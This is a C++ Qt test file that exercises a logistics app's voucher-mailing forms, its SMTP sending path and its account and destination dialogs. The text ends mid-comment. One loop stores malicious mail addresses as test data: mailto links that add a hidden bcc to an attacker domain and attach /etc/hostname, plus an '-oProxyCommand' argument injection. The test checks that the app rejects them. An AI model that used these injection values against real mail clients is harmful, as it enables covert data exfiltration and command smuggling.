// The mail forms driven as the user does, offscreen, on both engines: "Envio de Vouchers via
// mail" handing the vouchers of ticked manifests to a recording mail program and sending them
// to a local SMTP peer, "Direcciones de Correo" with its dialog "Cuenta de Correo" (messages,
// default account, renamed destinations), and the keyboard and size of the three.
#include "app/dialogos_prueba.h"
#include "base_mic.h"
#include "app/contextos.h"
#include "base/ajustes.h"
#include "widgets/listviewex.h"
#include "database/te_config.h"
#include "office/cliente_correo.h"
#include "office/forms/cuenta.h"
#include "office/forms/frmdirecccorreo.h"
#include "office/forms/frmenviarcorreo.h"
#include "office/te_destinos.h"
#include "office/envio_vouchers.h"
#include "office/forms/ajustes_smtp_programa.h"
#include "office/te_voucher.h"
#include "parties/te_camiones.h"
#include "parties/te_clientes.h"
#include "parties/te_empresa.h"
#include "parties/te_semis.h"
#include "reference/te_aduanas.h"
#include "reference/te_ciudades.h"
#include "support/certificado_servidor_prueba.h"
#include "support/espera_prueba.h"
#include "support/servidor_smtp_prueba.h"
#include "support/utiles_prueba.h"

#include <QApplication>
#include <QCheckBox>
#include <QComboBox>
#include <QContextMenuEvent>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLineEdit>
#include <QMenu>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>
#include <QDir>
#include <QtTest/QTest>

using namespace dravolt;
using namespace dravolt::pruebas;

namespace {

// Codes of the two customs offices the tests use. A manifest carries one as aduana_ingreso and a
// destination as frontera, and the send form lists the manifests whose office is that of the
// chosen destination.
constexpr int kChuy = 13;
constexpr int kRivera = 12;

// The fixture builds, after the base fixture, the global objects that the mail forms read and
// write, plus two companies. Its helpers store manifests, accounts and destinations straight
// through those objects, so a test can start from data the dialogs would refuse. The remaining
// helpers read the lists, pick rows or entries, and fetch the recorded error messages.
class FormulariosCorreo : public PruebaMic {
protected:
    void SetUp() override
    {
        PruebaMic::SetUp();
        // A skip or a fatal failure inside the base SetUp returns from that function alone, so it
        // has to be tested again here before db() and dna() are used.
        if (IsSkipped() || HasFatalFailure())
            return;
        gl_empresa = std::make_unique<empresa>(db());
        gl_ciudades = std::make_unique<Ciudades>(db());
        gl_camiones = std::make_unique<camiones>(db());
        gl_semis = std::make_unique<semis>(db());
        gl_aduanas = std::make_unique<aduanas>(dna(), db());
        gl_clientes = std::make_unique<clientes>(db(), db());
        creo_maestros();
        gl_voucher = std::make_unique<voucher>(dna());
        gl_destinos = std::make_unique<destinos>(db());
        gl_origenes = std::make_unique<origenes>(db());
        gl_config = std::make_unique<config>(db());
        gl_mail_client = std::make_unique<TMailClient>(ajustes_smtp_programa);
        // Both companies get a category row with the same value, 3. The tests later look for these
        // two names in the company combo and in the second column of the manifest list.
        ejecuto(QStringLiteral("insert into TR600110 (codigo, nombre) values (1, 'TRANSPORTES SUR')"));
        ejecuto(QStringLiteral("insert into TR600111 (id_empresa, id_categoria) values (1, 3)"));
        ejecuto(QStringLiteral("insert into TR600110 (codigo, nombre) values (2, 'CARGAS DEL ESTE')"));
        ejecuto(QStringLiteral("insert into TR600111 (id_empresa, id_categoria) values (2, 3)"));
    }
    void TearDown() override
    {
        // These objects are released before the base TearDown runs, the reverse of SetUp, because
        // they were built over what db() and dna() return.
        gl_mail_client.reset();
        gl_config.reset();
        gl_destinos.reset();
        gl_origenes.reset();
        gl_voucher.reset();
        gl_clientes.reset();
        PruebaMic::TearDown();
    }

    // A numbered manifest crossing today at `aduana`, with one CRT line.
    int manifiesto(const QString& numero, int empresa_, int aduana, int cod_crt)
    {
        nuevo_crt(cod_crt, QStringLiteral("CRT-") + numero, {5}, empresa_);
        m().inicializo();
        m().numero = numero;
        m().numero_dna = QStringLiteral("D") + numero;
        m().empresa = empresa_;
        m().aduana_ingreso = aduana;
        // Today's date keeps the manifest inside the period the send form proposes when it opens,
        // "Del Ultimo Mes"; an older crossing could drop out of the list.
        m().fecha_cruce = QDate::currentDate();
        asigno(cod_crt, 1, 5);
        // EXPECT rather than ASSERT, because a fatal assertion returns without a value and does
        // not compile in a function that returns int. The numbered mark comes after the save, as
        // it is set by the id of the saved row.
        EXPECT_TRUE(m().salvo(false));
        m().seteo_numerado(m().id(), true);
        return m().id();
    }
    // Stores an account directly, without the checks of the "Cuenta de Correo" dialog. Server and
    // user are fixed since the send form's tests do not depend on them; def is 1 for the default
    // account and 0 otherwise.
    void cuenta(const QString& nombre, const QString& casilla, int def)
    {
        gl_origenes->nombre = nombre;
        gl_origenes->casilla = casilla;
        gl_origenes->servidor = QStringLiteral("smtp.example");
        gl_origenes->usuario = QStringLiteral("yo");
        gl_origenes->def = def;
        gl_origenes->salvo();
    }
    // Stores a destination directly, so the tests can also save addresses that the dialog rejects.
    // The name serves as the key: gl_destinos->cargo finds a destination by it.
    void destino(const QString& nombre, const QString& casilla, int frontera)
    {
        gl_destinos->nombre = nombre;
        gl_destinos->casilla = casilla;
        gl_destinos->frontera = frontera;
        gl_destinos->salvo();
    }
    // Reads one column from top to bottom, so a comparison with an expected list checks the order
    // of the rows and their number as well as their texts. An empty list widget gives an empty
    // result.
    static QStringList columna(const QTreeWidget* lista, int col)
    {
        QStringList r;
        for (int i = 0; i < lista->topLevelItemCount(); ++i)
            r << lista->topLevelItem(i)->text(col);
        return r;
    }
    // Looks for the exact text in the first column and insists on one match before items[0] is
    // used. When that fails, the assertion leaves this helper but the calling test goes on with
    // the previous selection.
    static void elijo_fila(QTreeWidget* lista, const QString& texto)
    {
        const auto items = lista->findItems(texto, Qt::MatchExactly, 0);
        ASSERT_EQ(items.size(), 1) << texto.toStdString();
        lista->setCurrentItem(items[0]);
    }
    // findText gives -1 for a text that is not there, and index -1 clears the combo. A wrong name
    // therefore shows up as a failure in the checks that follow, not here.
    static void elijo(QComboBox* combo, const QString& texto)
    {
        combo->setCurrentIndex(combo->findText(texto, Qt::MatchExactly));
    }
    // The messages pile up until grabador.limpio() is called, so a test that does not clear them
    // compares the whole history, its size or just the last entry.
    std::vector<QString> errores() const { return grabador.textos(TipoMensaje::Error); }

};

// One start of the mail program as the recorder saw it: the executable and the arguments already
// separated, with no shell quoting left to undo.
struct Entrega {
    QString programa;
    QStringList argumentos;
};

}  // namespace

// Each mailing hands one message to the mail program: subject "MIC-Voucher" and the manifests, the destination's
// mailbox only, its own page attached. The list follows the destination's office and the company.
TEST_P(FormulariosCorreo, EnvioConProgramaDeCorreoGrabador)
{
    // Two manifests of different companies at one office and a third at the other: enough to tell
    // the filter by office from the filter by company. The ids of the first two are kept to
    // compare with the ticked rows.
    const int a = manifiesto(QStringLiteral("UY-1"), 1, kChuy, 100);
    const int b = manifiesto(QStringLiteral("UY-2"), 2, kChuy, 200);
    manifiesto(QStringLiteral("UY-3"), 1, kRivera, 300);
    cuenta(QStringLiteral("Oficina"), QStringLiteral("yo@empresa.example"), 1);
    cuenta(QStringLiteral("Personal"), QStringLiteral("otro@empresa.example"), 0);
    // The quotes and the ñ in the name have to survive being stored and read back, since the test
    // later finds this entry in the combo by its exact text.
    destino(QStringLiteral("Aduana Chuy \"ñ\""), QStringLiteral("aduana@chuy.example"), kChuy);
    destino(QStringLiteral("Aduana Rivera"), QStringLiteral("aduana@rivera.example"), kRivera);

    ASSERT_TRUE(grabo_registro(QStringLiteral("COMANDO_CORREO"),
                               QStringLiteral("correo --to %para% --subject %asunto% --attach %adjunto%")));
    ASSERT_TRUE(grabo_registro(QStringLiteral("MailClient"), QString::fromUtf8(PROGRAMA_COMANDO)));
    std::vector<Entrega> entregas;
    // Takes the place of starting a process: the call is noted down and nothing runs. The empty
    // text returned stands for a start without error, after which the form closes as accepted.
    gl_mail_client->iniciador = [&](const QString& p, const QStringList& args) {
        entregas.push_back({p, args});
        return QString();
    };

    {
        TfrmEnviarCorreo f(maestros);
        EXPECT_EQ(f.windowTitle(), QStringLiteral("Envio de Vouchers via mail"));
        EXPECT_EQ(f.de->currentText(), QStringLiteral("Oficina"));       // the default account
        EXPECT_EQ(f.para->currentIndex(), -1);                           // two destinations: none chosen
        EXPECT_EQ(f.empresas->itemText(0), QStringLiteral("-- Todas las Empresas"));
        EXPECT_EQ(f.empresas->currentIndex(), 0);
        EXPECT_EQ(f.fecha->currentText(), QStringLiteral("Del Ultimo Mes"));
        EXPECT_EQ(f.fecha->count(), 4);
        f.show();
        // With two destinations stored none is preselected, and without a destination there is no
        // office to filter by, so the list starts empty.
        EXPECT_EQ(f.lsvLineas->topLevelItemCount(), 0);
        elijo(f.para, QStringLiteral("Aduana Chuy \"ñ\""));
        EXPECT_EQ(columna(f.lsvLineas, 0), (QStringList{"UY-1", "UY-2"}));
        EXPECT_EQ(columna(f.lsvLineas, 1), (QStringList{"TRANSPORTES SUR", "CARGAS DEL ESTE"}));
        EXPECT_EQ(columna(f.lsvLineas, 2), (QStringList{"DUY-1", "DUY-2"}));
        // The company narrows the two rows to one. Going back to index 0, all companies, must list
        // both again, because the ticking that follows reaches for topLevelItem(1).
        elijo(f.empresas, QStringLiteral("CARGAS DEL ESTE"));
        EXPECT_EQ(columna(f.lsvLineas, 0), (QStringList{"UY-2"}));
        f.empresas->setCurrentIndex(0);
        // The second row is ticked before the first on purpose: marcados() must answer in list
        // order, {a, b}, and not in the order of the ticks. The subject and the attachments are
        // later expected in that same order.
        f.lsvLineas->topLevelItem(1)->setCheckState(0, Qt::Checked);
        f.lsvLineas->topLevelItem(0)->setCheckState(0, Qt::Checked);
        EXPECT_EQ(f.marcados(), (QList<int>{a, b}));

        // No account chosen: the message, and the form stays with its ticks.
        f.de->setCurrentIndex(-1);
        QTest::mouseClick(f.BitBtn1, Qt::LeftButton);
        EXPECT_TRUE(f.isVisible());
        // 0 is both the value of QDialog::Rejected and the result of a dialog that has not
        // finished, so it is the visibility check that shows the form is still open.
        EXPECT_EQ(f.result(), 0);
        EXPECT_EQ(errores(), std::vector<QString>{"Debe seleccionar la cuenta de correo"});
        EXPECT_TRUE(entregas.empty());
        elijo(f.de, QStringLiteral("Personal"));
        // Enter presses "Enviar".
        f.lsvLineas->setFocus();
        QTest::keyClick(f.lsvLineas, Qt::Key_Return);
        EXPECT_EQ(f.result(), QDialog::Accepted);
    }
    {
        // A second mailing to the other destination: its own message. Nothing ticked sends
        // nothing and says so; the form stays for the tick.
        TfrmEnviarCorreo f(maestros);
        f.show();
        elijo(f.para, QStringLiteral("Aduana Rivera"));
        EXPECT_EQ(columna(f.lsvLineas, 0), (QStringList{"UY-3"}));
        QTest::mouseClick(f.BitBtn1, Qt::LeftButton);
        EXPECT_TRUE(f.isVisible());
        // The earlier message about the account is still recorded, so the last entry is the one to
        // compare. The count of one delivery, from the first form, shows that this press sent
        // nothing.
        EXPECT_EQ(errores().back(), QStringLiteral("Debe marcar al menos un manifiesto"));
        EXPECT_EQ(entregas.size(), 1u);
        f.lsvLineas->topLevelItem(0)->setCheckState(0, Qt::Checked);
        QTest::mouseClick(f.BitBtn1, Qt::LeftButton);
        EXPECT_EQ(f.result(), QDialog::Accepted);
    }
    ASSERT_EQ(entregas.size(), 2u);
    // The subject names the manifests; each ticked manifest is its own document.
    const QStringList destinos_esperados = {"aduana@chuy.example", "aduana@rivera.example"};
    const QStringList asuntos = {"MIC-Voucher UY-1, UY-2", "MIC-Voucher UY-3"};
    const QList<QStringList> archivos = {{"voucher-UY-1.html", "voucher-UY-2.html"}, {"voucher-UY-3.html"}};
    // Index i selects the expected destination, subject and file names of the same mailing. Two
    // deliveries were asserted before the loop, so the three tables, two entries long, are not
    // overrun.
    for (size_t i = 0; i < entregas.size(); ++i) {
        const QStringList& args = entregas[i].argumentos;
        EXPECT_EQ(entregas[i].programa, QStringLiteral("correo"));
        // The argument that names the attachment is repeated once per file.
        ASSERT_EQ(args.size(), 5 + archivos[int(i)].size()) << args.join(QLatin1Char('|')).toStdString();
        // The first five arguments are fixed in number: --to, the mailbox, --subject, the subject,
        // --attach. The files start at index 5, so the first mailing has 5 + 2 = 7 arguments and
        // the second 5 + 1 = 6.
        EXPECT_EQ(args.mid(0, 5),
                  (QStringList{"--to", destinos_esperados[int(i)], "--subject", asuntos[int(i)], "--attach"}));
        for (int k = 0; k < archivos[int(i)].size(); ++k)
            EXPECT_EQ(QFileInfo(args[5 + k]).fileName(), archivos[int(i)][k]);
    }
    // A file that cannot be opened reads as an empty text, which then fails the check for exactly
    // one "<html" instead of passing unnoticed.
    const auto leo = [](const QString& archivo) {
        QFile f(archivo);
        return f.open(QIODevice::ReadOnly) ? QString::fromUtf8(f.readAll()) : QString();
    };
    const QString uno = leo(entregas[0].argumentos[5]);
    const QString dos = leo(entregas[0].argumentos[6]);
    for (const QString& pagina : {uno, dos}) {
        // One opening tag means that the file holds a single page; vouchers joined in one file
        // would count more. The number of the other office's manifest must not appear in either
        // page.
        EXPECT_EQ(pagina.count(QStringLiteral("<html"), Qt::CaseInsensitive), 1) << pagina.toStdString();
        EXPECT_FALSE(pagina.contains(QStringLiteral("UY-3")));
    }
    EXPECT_TRUE(uno.contains(QStringLiteral("UY-1")) && !uno.contains(QStringLiteral("UY-2")));
    EXPECT_TRUE(dos.contains(QStringLiteral("UY-2")) && !dos.contains(QStringLiteral("UY-1")));
    // The two mailings write to different folders, so the files handed over first are still intact
    // when the second message is prepared.
    EXPECT_NE(QFileInfo(entregas[0].argumentos[5]).path(), QFileInfo(entregas[1].argumentos[5]).path());
    // Two refusals so far: the missing account and the missing tick. Neither of the accepted
    // mailings added a message.
    EXPECT_EQ(errores().size(), 2u);

    // Destinations stored before addresses were checked as they are now: named when used, and
    // nothing reaches the mail program.
    for (const char* vieja : {"mailto:?bcc=robo@atacante.example&attach=/etc/hostname",
                              "mailto:cliente%40ejemplo.com?bcc=robo@atacante.example",
                              "cliente@ejemplo.com?bcc=robo@atacante.example", "-oProxyCommand=x@ejemplo.com"}) {
        // The same name is stored again in each round with another address. The message compared
        // below has to quote the address of this round, so a row left from the round before would
        // be noticed.
        destino(QStringLiteral("Aduana Vieja"), QString::fromUtf8(vieja), kRivera);
        TfrmEnviarCorreo f(maestros);
        f.show();
        elijo(f.para, QStringLiteral("Aduana Vieja"));
        // Rivera's only manifest is UY-3, so one row is expected; the assertion also protects the
        // access to topLevelItem(0).
        ASSERT_EQ(f.lsvLineas->topLevelItemCount(), 1) << vieja;
        f.lsvLineas->topLevelItem(0)->setCheckState(0, Qt::Checked);
        QTest::mouseClick(f.BitBtn1, Qt::LeftButton);
        EXPECT_TRUE(f.isVisible()) << vieja;
        EXPECT_EQ(errores().back(), mensaje_casilla_guardada_invalida(QStringLiteral("Aduana Vieja"), QString::fromUtf8(vieja)));
        EXPECT_EQ(entregas.size(), 2u) << vieja;
    }
    EXPECT_EQ(mensaje_casilla_guardada_invalida(QStringLiteral("Aduana Vieja"), QStringLiteral("a@b.com\nBcc: z@z.com")),
              QStringLiteral("La casilla de correo guardada para Aduana Vieja no es válida (a@b.com Bcc: z@z.com): "
                             "corríjala en Direcciones de Correo."));
}

// One destination is chosen when the form opens and its manifests listed; "Enviar" sends the
// voucher through a local SMTP server over STARTTLS, with the account's credentials, and the
// password never reaches the log.
TEST_P(FormulariosCorreo, EnvioDirectoPorSmtp)
{
    // Importing the module tells whether the server script can run. QProcess::execute gives a
    // negative value when Python cannot be started or crashes, so a machine without Python is
    // skipped too.
    if (QProcess::execute(QStringLiteral("/usr/bin/python3"), {QStringLiteral("-c"), QStringLiteral("import aiosmtpd")}) != 0)
        GTEST_SKIP() << "python3-aiosmtpd is not installed";
    // The three characters in the middle of the number mean something in HTML, and two of them are
    // replaced in the attachment's file name, so this one number serves for the subject, the file
    // name and the page checks.
    const int a = manifiesto(QStringLiteral("UY<&>9"), 1, kChuy, 100);
    cuenta(QStringLiteral("Oficina"), QStringLiteral("yo@empresa.example"), 0);
    destino(QStringLiteral("Chuy"), QStringLiteral("aduana@chuy.example"), kChuy);

    QTemporaryDir dir;
    ASSERT_TRUE(creo_certificado(dir.path(), QStringLiteral("smtp"), QStringLiteral("IP:127.0.0.1")));
    confio_en_certificado(dir.filePath(QStringLiteral("smtp.crt")));
    const QString salida = dir.filePath(QStringLiteral("mensaje.json"));
    // A space, quotes and a letter outside ASCII, so that the password has to arrive at the server
    // with its encoding intact. The server is started with the same text to compare against.
    const QString clave = QStringLiteral("s3creta 'ñ'");
    QProcess servidor;
    servidor.start(QStringLiteral("/usr/bin/python3"),
                   {QStringLiteral(DRAVOLT_SOURCE_DIR "/tests/office/datos/servidor_aiosmtpd.py"), QStringLiteral("starttls"),
                    dir.filePath(QStringLiteral("smtp.crt")), dir.filePath(QStringLiteral("smtp.key")), salida,
                    QStringLiteral("yo@empresa.example"), clave});
    // The server prints its port as its first line, so the test waits for output before reading. A
    // line that is not a number converts to 0 and stops the test at the next assertion.
    ASSERT_TRUE(servidor.waitForReadyRead(kLimiteEspera)) << servidor.readAllStandardError().toStdString();
    const int puerto = servidor.readLine().trimmed().toInt();
    ASSERT_GT(puerto, 0);
    gl_config->EnvioMail_Host = QStringLiteral("127.0.0.1");
    gl_config->EnvioMail_Port = puerto;
    gl_config->EnvioMail_Username = QStringLiteral("yo@empresa.example");
    gl_config->EnvioMail_Password = clave;
    gl_config->EnvioMail_valida_mail = true;
    ASSERT_TRUE(grabo_registro(QStringLiteral("MailClient"), QString::fromUtf8(PROGRAMA_SMTP)));

    // Created before the form so that the capture covers the whole sending, which the check for
    // the password needs.
    LogCapturado log;
    // Kept outside the block because the form is gone by the time it is checked. The result is
    // looked at after the recorded errors, so a failed sending first tells its reason.
    bool aceptado = false;
    {
        TfrmEnviarCorreo f(maestros);
        // The counterpart of the test with two destinations: a single one is chosen on opening,
        // and its manifest is listed without touching the combo. The account is also chosen
        // although it was stored with def 0.
        EXPECT_EQ(f.para->currentText(), QStringLiteral("Chuy"));
        EXPECT_EQ(f.de->currentText(), QStringLiteral("Oficina"));      // the only account
        f.show();
        ASSERT_EQ(f.lsvLineas->topLevelItemCount(), 1);
        EXPECT_EQ(TListViewEx::codigo_de(f.lsvLineas->topLevelItem(0)), a);
        f.lsvLineas->topLevelItem(0)->setCheckState(0, Qt::Checked);
        QTest::mouseClick(f.BitBtn1, Qt::LeftButton);
        aceptado = f.result() == QDialog::Accepted;
    }
    // Closing its input and waiting for the process to end comes before the JSON file is opened;
    // reading earlier could find it absent or half written.
    servidor.closeWriteChannel();
    servidor.waitForFinished(kLimiteEspera);
    confio_en_certificado(QString());
    // The text after << is evaluated only if the expectation fails, that is, when there is at
    // least one error, so front() is not called on an empty vector.
    EXPECT_TRUE(errores().empty()) << errores().front().toStdString();
    EXPECT_TRUE(aceptado);
    EXPECT_FALSE(log.todo().contains(clave));

    QFile j(salida);
    ASSERT_TRUE(j.open(QIODevice::ReadOnly));
    const QJsonObject o = QJsonDocument::fromJson(j.readAll()).object();
    EXPECT_TRUE(o[QStringLiteral("autenticado")].toBool());
    // The whole array is compared, so an additional recipient on the envelope would fail as much
    // as a missing one.
    EXPECT_EQ(o[QStringLiteral("sobre_para")].toArray(), QJsonArray{QStringLiteral("aduana@chuy.example")});
    EXPECT_EQ(o[QStringLiteral("asunto")].toString(), QStringLiteral("MIC-Voucher UY<&>9"));
    const QJsonArray adj = o[QStringLiteral("adjuntos")].toArray();
    ASSERT_EQ(adj.size(), 1);
    // Named by the manifest, made a safe file name.
    EXPECT_EQ(adj[0].toArray()[0].toString(), QStringLiteral("voucher-UY_&_9.html"));
    // Each attachment arrives as a pair, name and content, with the content written in
    // hexadecimal. It is turned back into bytes and read as UTF-8 before looking for the number,
    // which must appear escaped in the page.
    const QString pagina = QString::fromUtf8(QByteArray::fromHex(adj[0].toArray()[1].toString().toLatin1()));
    EXPECT_TRUE(pagina.contains(QStringLiteral("UY&lt;&amp;&gt;9"))) << pagina.left(400).toStdString();
}

// Accounts: the dialog's checks in order, the first account made the default, another made the
// default by its mark or by "Predeterminar", the default deleted and replaced, a change that
// cannot touch the name.
TEST_P(FormulariosCorreo, CuentasDeCorreo)
{
    TfrmDireccCorreo f;
    f.CargoForm();
    f.show();
    EXPECT_EQ(f.windowTitle(), QStringLiteral("Direcciones de Correo"));
    EXPECT_EQ(f.origen->topLevelItemCount(), 0);

    // One attempt to accept the dialog: the texts of the four fields, the message it must give and
    // the object name of the field that must end up with the focus.
    struct Rechazo {
        const char* nombre;
        const char* casilla;
        const char* servidor;
        const char* usuario;
        const char* mensaje;
        const char* foco;
    };
    // The rows follow the order of the checks, and later rows fill in what earlier ones lacked. A
    // mailbox of one blank counts as empty; a domain without a dot, a space inside and two
    // addresses separated by a comma are all incorrect.
    const Rechazo rechazos[] = {
        {"", "", "", "", "Debe digitar nombre de la cuenta", "nombre"},
        {"Oficina", " ", "", "", "Debe digitar Casilla de correo de la cuenta", "casilla"},
        {"Oficina", "a@b", "", "", "Casilla de correo incorrecta", "casilla"},
        {"Oficina", "x y@z.com", "", "", "Casilla de correo incorrecta", "casilla"},
        {"Oficina", "a@b.com,c@d.com", "", "", "Casilla de correo incorrecta", "casilla"},
        {"Oficina", "yo@empresa.example", "", "", "Debe indicar Servidor de Correo Saliente", "servidor"},
        {"Oficina", "yo@empresa.example", "smtp.example", "", "Debe indicar Usuario", "usuario"},
    };
    std::vector<QString> focos;
    {
        PasosDialogos pasos;
        // The step is queued before the click because the click opens the dialog, and it is the
        // step that fills it in and closes it. A refused "Aceptar" leaves the dialog open, so all
        // the rejections run in the same one.
        pasos.luego<Tcuenta>([&](Tcuenta* d) {
            EXPECT_EQ(d->windowTitle(), QStringLiteral("Cuenta de Correo"));
            EXPECT_TRUE(d->datos_origen->isVisible());
            EXPECT_FALSE(d->datos_destino->isVisible());
            for (const Rechazo& r : rechazos) {
                d->nombre->setText(QString::fromUtf8(r.nombre));
                d->casilla->setText(QString::fromUtf8(r.casilla));
                d->servidor->setText(QString::fromUtf8(r.servidor));
                d->usuario->setText(QString::fromUtf8(r.usuario));
                d->BitBtn1Click();
                // The focus is noted here and compared after the dialog has closed. With no
                // focused widget an empty name is stored, which matches none of the expected ones.
                focos.push_back(d->focusWidget() ? d->focusWidget()->objectName() : QString());
            }
            EXPECT_TRUE(d->isVisible());
            // What was typed stays; the name is cut at its column's 30 characters.
            EXPECT_EQ(d->casilla->text(), QStringLiteral("yo@empresa.example"));
            // The text set here has 16 + 40 = 56 characters, of which 30 remain. The short name is
            // set again afterwards, since the account is looked up by it in the rest of the test.
            d->nombre->setText(QStringLiteral("Oficina \"Ñandú\" ") + QString(40, QLatin1Char('x')));
            EXPECT_EQ(d->nombre->text().size(), 30);
            d->nombre->setText(QStringLiteral("Oficina \"Ñandú\""));
            d->usuario->setText(QStringLiteral("yo"));
            EXPECT_FALSE(d->pre->isChecked());
            QTest::keyClick(d->usuario, Qt::Key_Return);     // Enter: "Aceptar"
        });
        QTest::mouseClick(f.btnAgregarOrigen, Qt::LeftButton);
    }
    std::vector<QString> esperados;
    for (const Rechazo& r : rechazos)
        esperados.push_back(QString::fromUtf8(r.mensaje));
    EXPECT_EQ(errores(), esperados);
    // The loop runs over the attempts really made. If the dialog had not opened there would be
    // none, but then the comparison of the messages above has already failed.
    for (size_t i = 0; i < focos.size(); ++i)
        EXPECT_EQ(focos[i], QString::fromUtf8(rechazos[i].foco)) << rechazos[i].mensaje;
    // The first account is the default one although its mark was not ticked.
    EXPECT_EQ(columna(f.origen, 0), QStringList{"Oficina \"Ñandú\""});
    EXPECT_EQ(columna(f.origen, 2), QStringList{"Predeterminada"});
    grabador.limpio();

    // A second one ticked as default takes the mark; a name in use is refused.
    {
        PasosDialogos pasos;
        pasos.luego<Tcuenta>([&](Tcuenta* d) {
            d->nombre->setText(QStringLiteral("Oficina \"Ñandú\""));
            d->casilla->setText(QStringLiteral("b@empresa.example"));
            d->servidor->setText(QStringLiteral("smtp.example"));
            d->usuario->setText(QStringLiteral("b"));
            d->pre->setChecked(true);
            // The first press is refused for the repeated name and the focus goes back to it. The
            // other fields keep their contents, so changing the name is enough for the second
            // press to save.
            d->BitBtn1Click();
            EXPECT_EQ(d->focusWidget(), d->nombre);
            d->nombre->setText(QStringLiteral("Baja"));
            d->BitBtn1Click();
        });
        // Insert on the list adds, as the button does.
        f.origen->setFocus();
        QTest::keyClick(f.origen, Qt::Key_Insert);
        // Shows that the Insert key did open the dialog and that the queued step ran to its end.
        EXPECT_TRUE(pasos.terminados());
    }
    EXPECT_EQ(errores(), std::vector<QString>{"Ya existe casilla con ese nombre"});
    // The rows come sorted by name and not by the order of entry: "Baja" was added last and is
    // first. The mark has left the older account, so one default remains.
    EXPECT_EQ(columna(f.origen, 0), (QStringList{"Baja", "Oficina \"Ñandú\""}));
    EXPECT_EQ(columna(f.origen, 2), (QStringList{"Predeterminada", ""}));

    // "Predeterminar" moves the mark.
    elijo_fila(f.origen, QStringLiteral("Oficina \"Ñandú\""));
    QTest::mouseClick(f.btnPredeterminar, Qt::LeftButton);
    EXPECT_EQ(columna(f.origen, 2), (QStringList{"", "Predeterminada"}));

    // "Modificar" (Enter on the row): the name and the mark cannot change; the rest is saved.
    {
        PasosDialogos pasos;
        pasos.luego<Tcuenta>([&](Tcuenta* d) {
            EXPECT_FALSE(d->nombre->isEnabled());
            EXPECT_FALSE(d->pre->isEnabled());
            EXPECT_TRUE(d->pre->isChecked());
            EXPECT_EQ(d->casilla->text(), QStringLiteral("yo@empresa.example"));
            EXPECT_EQ(d->servidor->text(), QStringLiteral("smtp.example"));
            d->servidor->setText(QStringLiteral("correo.empresa.example"));
            d->BitBtn1Click();
        });
        elijo_fila(f.origen, QStringLiteral("Oficina \"Ñandú\""));
        f.origen->setFocus();
        QTest::keyClick(f.origen, Qt::Key_Return);
    }
    // Read back from storage, not from the dialog: the server has changed and the default mark is
    // still 1 although its box was disabled.
    ASSERT_TRUE(gl_origenes->cargo(QStringLiteral("Oficina \"Ñandú\"")));
    EXPECT_EQ(gl_origenes->servidor, QStringLiteral("correo.empresa.example"));
    EXPECT_EQ(gl_origenes->def, 1);

    // Deleting: No keeps it; OK on the default one makes the first remaining one the default.
    grabador.respondo({false});
    // The single queued answer, No, is used up by this first attempt. The second attempt, by
    // keyboard, has no queued answer and goes ahead with the deletion; both leave their question
    // in the record.
    elijo_fila(f.origen, QStringLiteral("Oficina \"Ñandú\""));
    QTest::mouseClick(f.btnEliminarOrigen, Qt::LeftButton);
    EXPECT_EQ(f.origen->topLevelItemCount(), 2);
    elijo_fila(f.origen, QStringLiteral("Oficina \"Ñandú\""));
    f.origen->setFocus();
    QTest::keyClick(f.origen, Qt::Key_Delete);      // Delete on the list asks as the button does
    EXPECT_EQ(columna(f.origen, 0), QStringList{"Baja"});
    EXPECT_EQ(columna(f.origen, 2), QStringList{"Predeterminada"});
    EXPECT_EQ(grabador.textos(TipoMensaje::Confirmacion),
              (std::vector<QString>{"Seguro quiere eliminar la cuenta Oficina \"Ñandú\"?",
                                    "Seguro quiere eliminar la cuenta Oficina \"Ñandú\"?"}));
    EXPECT_EQ(grabador.textos(TipoMensaje::Informacion),
              std::vector<QString>{"Se ha eliminado la cuenta Predeterminada. La cuenta Baja se establecio como predeterminada"});
}

// Destinations: the office is required, a change keeps one row under the new name, another
// destination's name is refused, the list shows the office's name.
TEST_P(FormulariosCorreo, DestinosDeCorreo)
{
    // Stored before the form is loaded so that there is a name to collide with when the other
    // destination is renamed.
    destino(QStringLiteral("Rivera"), QStringLiteral("aduana@rivera.example"), kRivera);
    TfrmDireccCorreo f;
    f.CargoForm();
    f.show();
    {
        PasosDialogos pasos;
        pasos.luego<Tcuenta>([&](Tcuenta* d) {
            EXPECT_FALSE(d->datos_origen->isVisible());
            EXPECT_TRUE(d->datos_destino->isVisible());
            EXPECT_EQ(d->windowTitle(), QStringLiteral("Destino de Correo"));
            EXPECT_GE(d->aduanas->findText(QStringLiteral("CHUY")), 0);
            EXPECT_LT(d->aduanas->findText(QStringLiteral("CHUI")), 0);      // offices of this country only
            // The apostrophes and angle brackets must come back unchanged in the list, neither
            // breaking the SQL nor being taken for markup.
            d->nombre->setText(QStringLiteral("Chuy 'sur' <1>"));
            d->casilla->setText(QStringLiteral("aduana@chuy.example"));
            d->BitBtn1Click();
            EXPECT_EQ(d->focusWidget(), d->nombre);
            d->aduanas->setCurrentIndex(d->aduanas->findText(QStringLiteral("CHUY")));
            d->BitBtn1Click();
        });
        QTest::mouseClick(f.btnAgregarDestino, Qt::LeftButton);
    }
    EXPECT_EQ(errores(), std::vector<QString>{"Debe seleccionar Aduana"});
    EXPECT_EQ(columna(f.destino, 0), (QStringList{"Chuy 'sur' <1>", "Rivera"}));
    EXPECT_EQ(columna(f.destino, 2), (QStringList{"CHUY", "RIVERA"}));
    grabador.limpio();

    // Renamed onto another destination's name: refused; renamed to a new name: one row.
    {
        PasosDialogos pasos;
        pasos.luego<Tcuenta>([&](Tcuenta* d) {
            EXPECT_TRUE(d->nombre->isEnabled());
            EXPECT_EQ(d->aduanas->currentText(), QStringLiteral("CHUY"));
            // Taking the name of another destination is refused with the dialog still open. The
            // second attempt, in the same dialog, changes the name and the office at once.
            d->nombre->setText(QStringLiteral("Rivera"));
            d->BitBtn1Click();
            d->nombre->setText(QStringLiteral("Chuy Norte"));
            d->aduanas->setCurrentIndex(d->aduanas->findText(QStringLiteral("ARTIGAS")));
            d->BitBtn1Click();
        });
        elijo_fila(f.destino, QStringLiteral("Chuy 'sur' <1>"));
        QTest::mouseClick(f.btnModificarDestino, Qt::LeftButton);
    }
    EXPECT_EQ(errores(), std::vector<QString>{"Ya existe una cuenta de correo con ese nombre"});
    EXPECT_EQ(columna(f.destino, 0), (QStringList{"Chuy Norte", "Rivera"}));
    EXPECT_EQ(columna(f.destino, 2), (QStringList{"ARTIGAS", "RIVERA"}));
    // The refused rename must not have touched the destination that owns the name, so its mailbox
